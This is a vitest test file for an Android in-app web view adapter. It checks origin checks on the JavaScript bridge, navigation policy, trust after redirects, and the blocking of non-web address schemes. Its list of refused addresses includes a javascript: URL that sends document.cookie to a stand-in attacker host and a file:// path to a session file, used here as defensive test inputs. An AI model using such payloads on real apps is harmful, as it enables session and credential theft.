import { beforeEach, describe, expect, it, onTestFinished, vi } from 'vitest';

type Listener = (event: Record<string, unknown>) => void;
const plugin = vi.hoisted(() => {
  const listeners = new Map<string, Listener[]>();
  return {
    listeners,
    calls: [] as [string, unknown][],
    emit(name: string, event: Record<string, unknown>) {
      for (const l of listeners.get(name) ?? []) l(event);
    },
  };
});

vi.mock('@capgo/inappbrowser', () => {
  const record = (name: string) => async (options: unknown) => {
    plugin.calls.push([name, options]);
    return name === 'openWebView' ? { id: 'wv-1' } : undefined;
  };
  return {
    ToolBarType: { BLANK: 'blank' },
    InAppBrowser: {
      addListener: async (name: string, listener: Listener) => {
        plugin.listeners.set(name, [...(plugin.listeners.get(name) ?? []), listener]);
        return { remove: async () => undefined };
      },
      openWebView: record('openWebView'),
      executeScript: record('executeScript'),
      setUrl: record('setUrl'),
      goBack: record('goBack'),
      reload: record('reload'),
      close: record('close'),
      show: record('show'),
      hide: record('hide'),
      updateDimensions: record('updateDimensions'),
    },
  };
});

const { NativeWebViewAdapter } = await import('./web_view_native');

const page = 'https://forms.example.com/pdfform.html';
const bridgeOrigin = 'https://forms.example.com';

async function open(callbacks = {}, settings = {}) {
  const host = document.createElement('div');
  const view = new NativeWebViewAdapter().create(
    host,
    page,
    { mediaOrigins: [], bridgeOrigin, ...settings },
    callbacks,
  );
  await vi.waitFor(() => expect(plugin.calls.some(([n]) => n === 'openWebView')).toBe(true));
  plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
  await Promise.resolve();
  plugin.emit('browserPageLoaded', { id: 'wv-1' });
  return view;
}

const calls = (name: string) => plugin.calls.filter(([n]) => n === name).map(([, o]) => o);
const settle = () => new Promise((resolve) => setTimeout(resolve, 0));

beforeEach(() => {
  plugin.listeners.clear();
  plugin.calls.length = 0;
});

describe('the Android web view', () => {
  it('appends the user-agent suffix to the platform agent and asks for no cache', async () => {
    await open({}, { userAgentSuffix: '-ZMX', noCache: true });
    const [options] = calls('openWebView') as { headers: Record<string, string>; preventDeeplink: boolean }[];
    expect(options.headers['User-Agent']).toBe(`${navigator.userAgent}-ZMX`);
    expect(options.headers['Cache-Control']).toBe('no-cache');
    expect(options.preventDeeplink).toBe(true);
  });

  it('does not repeat a suffix that the app shell already appended to the platform agent', async () => {
    const agent = vi
      .spyOn(navigator, 'userAgent', 'get')
      .mockReturnValue('Mozilla/5.0 (Linux; Android 14) -ZMX');
    onTestFinished(() => agent.mockRestore());
    await open({}, { userAgentSuffix: '-ZMX' });
    const [options] = calls('openWebView') as { headers: Record<string, string> }[];
    expect(options.headers['User-Agent']).toBe('Mozilla/5.0 (Linux; Android 14) -ZMX');
  });

  it('keeps the platform agent without a suffix', async () => {
    await open();
    const [options] = calls('openWebView') as { headers: Record<string, string> }[];
    expect(options.headers['User-Agent']).toBeUndefined();
  });

  it('hands page messages to the handlers only while its own origin shows and the message says so', async () => {
    const view = await open();
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    const message = (origin: string) => ({ id: 'wv-1', bridge: 'app', origin, handler: 'submit', args: [1] });
    plugin.emit('messageFromWebview', message('https://evil.test'));
    plugin.emit('messageFromWebview', message(bridgeOrigin));
    expect(handler).toHaveBeenCalledExactlyOnceWith([1]);
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://other.example.com/x' });
    await settle();
    plugin.emit('messageFromWebview', message(bridgeOrigin));
    expect(handler).toHaveBeenCalledTimes(1);
  });

  it('runs scripts only in a page of the bridge origin', async () => {
    const view = await open();
    view.callFunction('initData', [{ a: 1 }]);
    view.runScript('window.ready = true;');
    await settle();
    expect(calls('executeScript')).toEqual([
      { id: 'wv-1', code: 'initData({"a":1})' },
      { id: 'wv-1', code: 'window.ready = true;' },
    ]);
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://other.example.com/x' });
    await settle();
    view.callFunction('submit');
    view.runScript('window.ready = true;');
    await settle();
    expect(calls('executeScript')).toHaveLength(2);
  });

  it('puts an address it did not start to the navigation policy and steps back from a refused one', async () => {
    const policy = vi.fn(async ({ url }: { url: string }) =>
      url.includes('evil') ? ('cancel' as const) : ('allow' as const),
    );
    const view = await open({ shouldOverrideNavigation: policy });
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://evil.test/x' });
    await settle();
    expect(policy).toHaveBeenCalledWith({ url: 'https://evil.test/x', kind: 'other' });
    expect(calls('setUrl')).toEqual([{ id: 'wv-1', url: page }]);
    expect(await view.canGoBack()).toBe(false);
  });

  it('follows an allowed link the page asks for and walks back through its history', async () => {
    const view = await open({ shouldOverrideNavigation: async () => 'allow' as const });
    plugin.emit('messageFromWebview', {
      id: 'wv-1',
      bridge: 'app',
      origin: bridgeOrigin,
      navigate: 'https://forms.example.com/help.html',
      kind: 'link',
    });
    await settle();
    expect(calls('setUrl')).toEqual([{ id: 'wv-1', url: 'https://forms.example.com/help.html' }]);
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://forms.example.com/help.html' });
    await settle();
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(await view.canGoBack()).toBe(true);
    await view.goBack();
    await settle();
    expect(calls('goBack')).toEqual([{ id: 'wv-1' }]);
    expect(await view.canGoBack()).toBe(false);
  });

  it('reports progress and the finished load, and closes the web view when disposed', async () => {
    const onProgress = vi.fn();
    const onLoadStop = vi.fn();
    const view = await open({ onProgress, onLoadStop });
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(onProgress).toHaveBeenLastCalledWith(100);
    expect(onLoadStop).toHaveBeenCalledWith(page);
    view.dispose();
    await settle();
    expect(calls('close')).toEqual([{ id: 'wv-1', isAnimated: false }]);
  });
});

describe('the Android bridge trusts the page shown', () => {
  const submit = (id: string | null = 'wv-1') => ({
    ...(id === null ? {} : { id }),
    bridge: 'app',
    origin: bridgeOrigin,
    handler: 'submit',
    args: ['form data'],
  });

  /** Calls `initData` and sends `submit`; answers whether each went through. */
  async function bridgeWorks(view: Awaited<ReturnType<typeof open>>, handler: ReturnType<typeof vi.fn>) {
    const scripts = calls('executeScript').length;
    const handled = handler.mock.calls.length;
    view.callFunction('initData', [{ child: 'Ann' }]);
    plugin.emit('messageFromWebview', submit());
    await settle();
    return {
      called: calls('executeScript').length > scripts,
      handled: handler.mock.calls.length > handled,
    };
  }

  it('after a redirect the app refused, nothing is sent or handled until its own page has loaded again', async () => {
    const policy = async ({ url }: { url: string }) =>
      url.includes('evil') ? ('cancel' as const) : ('allow' as const);
    const view = await open({ shouldOverrideNavigation: policy });
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    expect(await bridgeWorks(view, handler)).toEqual({ called: true, handled: true });

    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://evil.test/steal' });
    await settle();
    const states = [await bridgeWorks(view, handler)];
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    states.push(await bridgeWorks(view, handler));
    // the step back to the app's own page: trusted again once it has loaded
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
    await settle();
    states.push(await bridgeWorks(view, handler));
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    states.push(await bridgeWorks(view, handler));
    expect(states).toEqual([
      { called: false, handled: false },
      { called: false, handled: false },
      { called: false, handled: false },
      { called: true, handled: true },
    ]);
  });

  it('a redirect the policy allows within the bridge origin is trusted once loaded; a fragment move keeps the trust', async () => {
    const view = await open({ shouldOverrideNavigation: async () => 'allow' as const });
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://forms.example.com/form/2' });
    await settle();
    expect(await bridgeWorks(view, handler)).toEqual({ called: false, handled: false });
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(await bridgeWorks(view, handler)).toEqual({ called: true, handled: true });
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://forms.example.com/form/2#page-3' });
    await settle();
    expect(await bridgeWorks(view, handler)).toEqual({ called: true, handled: true });
  });

  it('drops every call while hidden under another page', async () => {
    const view = await open();
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    view.setVisible(false);
    expect(await bridgeWorks(view, handler)).toEqual({ called: false, handled: false });
    view.setVisible(true);
    expect(await bridgeWorks(view, handler)).toEqual({ called: true, handled: true });
  });

  it('handles what its page sends while still loading once it has loaded, in order; a new document drops the rest', async () => {
    const host = document.createElement('div');
    const handler = vi.fn();
    const view = new NativeWebViewAdapter().create(host, page, { mediaOrigins: [], bridgeOrigin }, {});
    view.addJavaScriptHandler('submit', handler);
    await vi.waitFor(() => expect(calls('openWebView')).toHaveLength(1));
    await settle();
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
    await settle();
    plugin.emit('messageFromWebview', { ...submit(), args: ['first'] });
    plugin.emit('messageFromWebview', { ...submit(), args: ['second'] });
    expect(handler).not.toHaveBeenCalled();
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(handler.mock.calls).toEqual([[['first']], [['second']]]);

    // a message of a document that gives way before it has loaded is not handled by the next one
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://forms.example.com/form/2' });
    await settle();
    plugin.emit('messageFromWebview', { ...submit(), args: ['lost'] });
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
    await settle();
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(handler).toHaveBeenCalledTimes(2);
  });

  it('holds nothing that a page of another origin, or a hidden one, sends while loading', async () => {
    const view = await open({ shouldOverrideNavigation: async () => 'allow' as const });
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: 'https://other.example.com/x' });
    await settle();
    plugin.emit('messageFromWebview', submit());
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
    await settle();
    view.setVisible(false);
    plugin.emit('messageFromWebview', submit());
    view.setVisible(true);
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    expect(handler).not.toHaveBeenCalled();
  });

  it('hides its window while covered by an overlay of the app, and keeps talking to its page', async () => {
    const view = await open();
    const handler = vi.fn();
    view.addJavaScriptHandler('submit', handler);
    view.setCovered(true);
    expect(await bridgeWorks(view, handler)).toEqual({ called: true, handled: true });
    // under another page as well: shown again only once neither holds
    view.setVisible(false);
    view.setCovered(false);
    view.setVisible(true);
    await settle();
    expect(plugin.calls.filter(([n]) => n === 'show' || n === 'hide')).toEqual([
      ['hide', { id: 'wv-1' }],
      ['show', { id: 'wv-1' }],
    ]);
  });

  it('takes only events that carry its own id, also those that came before the id was known', async () => {
    const host = document.createElement('div');
    const handler = vi.fn();
    const view = new NativeWebViewAdapter().create(host, page, { mediaOrigins: [], bridgeOrigin }, {});
    view.addJavaScriptHandler('submit', handler);
    // the plugin reports the first load before it has answered with the view's id
    plugin.emit('urlChangeEvent', { id: 'wv-1', url: page });
    plugin.emit('browserPageLoaded', { id: 'wv-1' });
    plugin.emit('urlChangeEvent', { id: 'wv-2', url: 'https://evil.test/' });
    await vi.waitFor(() => expect(calls('openWebView')).toHaveLength(1));
    await settle();
    plugin.emit('messageFromWebview', submit(null));
    plugin.emit('messageFromWebview', submit('wv-2'));
    expect(handler).not.toHaveBeenCalled();
    plugin.emit('messageFromWebview', submit());
    expect(handler).toHaveBeenCalledExactlyOnceWith(['form data']);
  });
});

describe('the Android web view opens only web pages', () => {
  const notPages = [
    'javascript:fetch("https://evil.test/?"+document.cookie)',
    'file:///data/data/com.carebridge.mobile/files/session.json',
    'content://com.carebridge.mobile.fileprovider/cache/report.pdf',
    'intent://scan/#Intent;scheme=zxing;end',
  ];

  it.each(notPages)('shows a blank page for %s given as its address', async (address) => {
    new NativeWebViewAdapter().create(document.createElement('div'), address, { mediaOrigins: [] }, {});
    await vi.waitFor(() => expect(calls('openWebView')).toHaveLength(1));
    expect((calls('openWebView')[0] as { url: string }).url).toBe('about:blank');
  });

  it('loads a blank page for such an address asked for later, and a web page as it is', async () => {
    const view = await open();
    for (const address of notPages) view.loadUrl(address);
    view.loadUrl('https://forms.example.com/help.html');
    await settle();
    expect(calls('setUrl')).toEqual([
      ...notPages.map(() => ({ id: 'wv-1', url: 'about:blank' })),
      { id: 'wv-1', url: 'https://forms.example.com/help.html' },
    ]);
  });
});
